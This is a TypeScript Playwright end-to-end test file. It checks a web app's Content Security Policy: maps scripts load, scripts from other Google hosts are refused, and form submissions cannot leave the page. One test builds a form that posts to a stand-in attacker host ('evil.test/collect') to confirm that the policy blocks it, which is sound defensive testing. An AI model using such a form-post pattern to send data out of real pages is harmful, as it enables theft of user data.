import type { BrowserContext, Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, inject, it } from 'vitest';
import { DevControl, uniquePhone, until } from '../src/test/dev-control.ts';
import { buildApp, e2eBuilds, phoneContext, serveDir, sharedBrowser, storeSession } from './harness.ts';

// The built app's policy as Chromium applies it, in a build with a maps key: the maps script and its
// modules load from the maps' own hosts, no other host of their domains runs a script, and no form
// leaves the page. The maps' hosts are answered here, as this machine has no network.

const suite = sharedBrowser();
const outDir = `${e2eBuilds}/maps-key`;
let site: { url: string; close(): Promise<void> };

beforeAll(async () => {
  const backend = inject('e2eBackend');
  await buildApp(outDir, { ZORVEL_SUPABASE_URL: backend.url, ZORVEL_SUPABASE_ANON_KEY: backend.anonKey, ZORVEL_MAPS_KEY: 'test-maps-key' });
  site = await serveDir(outDir);
});

afterAll(async () => {
  await site?.close();
});

/** Every maps host answers a script that says it ran. */
async function answerMapHosts(ctx: BrowserContext): Promise<void> {
  await ctx.route(/^https:\/\/[^/]+\.(googleapis|gstatic)\.com\//, (route) =>
    route.fulfill({ contentType: 'text/javascript', body: `(window.__ran = window.__ran || []).push(${JSON.stringify(new URL(route.request().url()).host)});` }),
  );
}

/** A fresh page of the build. */
async function appPage(): Promise<Page> {
  const ctx = await suite.browser.newContext();
  await answerMapHosts(ctx);
  const page = await ctx.newPage();
  await page.goto(site.url);
  return page;
}

/** Loads a script from the address in the page: "ran", or "refused" when the policy blocks it. */
function loadScript(page: Page, src: string): Promise<string> {
  return page.evaluate(
    (address) =>
      new Promise<string>((resolve) => {
        const s = document.createElement('script');
        s.src = address;
        s.onload = () => resolve(((window as unknown as { __ran?: string[] }).__ran ?? []).includes(new URL(address).host) ? 'ran' : 'loaded, not run');
        s.onerror = () => resolve('refused');
        document.head.append(s);
      }),
    src,
  );
}

describe("the built app's policy", () => {
  it("lets the driver's home map load the maps script", async () => {
    const control = new DevControl(inject('e2eBackend'));
    const seeded = await control.seed({ users: [{ phone: uniquePhone(), firstName: 'Ece', lastName: 'Harita', driver: { status: 'aktif' } }] });
    const ctx = await phoneContext(suite.browser, site.url);
    await answerMapHosts(ctx);
    await storeSession(ctx, await control.session({ userId: seeded.users[0]?.id ?? '' }), { introDone: true });
    const page = await ctx.newPage();
    const refused: string[] = [];
    page.on('console', (m) => {
      if (/Content Security Policy/i.test(m.text())) refused.push(m.text());
    });
    await page.goto(`${site.url}/taksici`);
    await until(() => page.evaluate(() => ((window as unknown as { __ran?: string[] }).__ran ?? []).includes('maps.googleapis.com')), 30_000, 'the home map loading the maps script');
    expect(refused).toEqual([]);
    await ctx.close();
  });

  it.each([
    ['https://maps.googleapis.com/maps/api/js?key=test-maps-key', 'ran'],
    ['https://maps.googleapis.com/maps-api-v3/api/js/60/1/main.js', 'ran'],
    ['https://maps.gstatic.com/maps-api-v3/api/js/60/1/util.js', 'ran'],
    ['https://storage.googleapis.com/somebody/x.js', 'refused'],
    ['https://www.gstatic.com/x.js', 'refused'],
  ])('for the script %s: %s', async (src, want) => {
    const page = await appPage();
    expect(await loadScript(page, src)).toBe(want);
    await page.context().close();
  });

  it('sends no form off the page', async () => {
    const page = await appPage();
    const violated = page.evaluate(
      () =>
        new Promise<string>((resolve) => {
          document.addEventListener('securitypolicyviolation', (e) => resolve(e.effectiveDirective), { once: true });
          const f = document.createElement('form');
          f.action = 'https://evil.test/collect';
          f.method = 'post';
          document.body.append(f);
          f.submit();
        }),
    );
    expect(await violated).toBe('form-action');
    expect(new URL(page.url()).host).toBe(new URL(site.url).host);
    await page.context().close();
  });
});
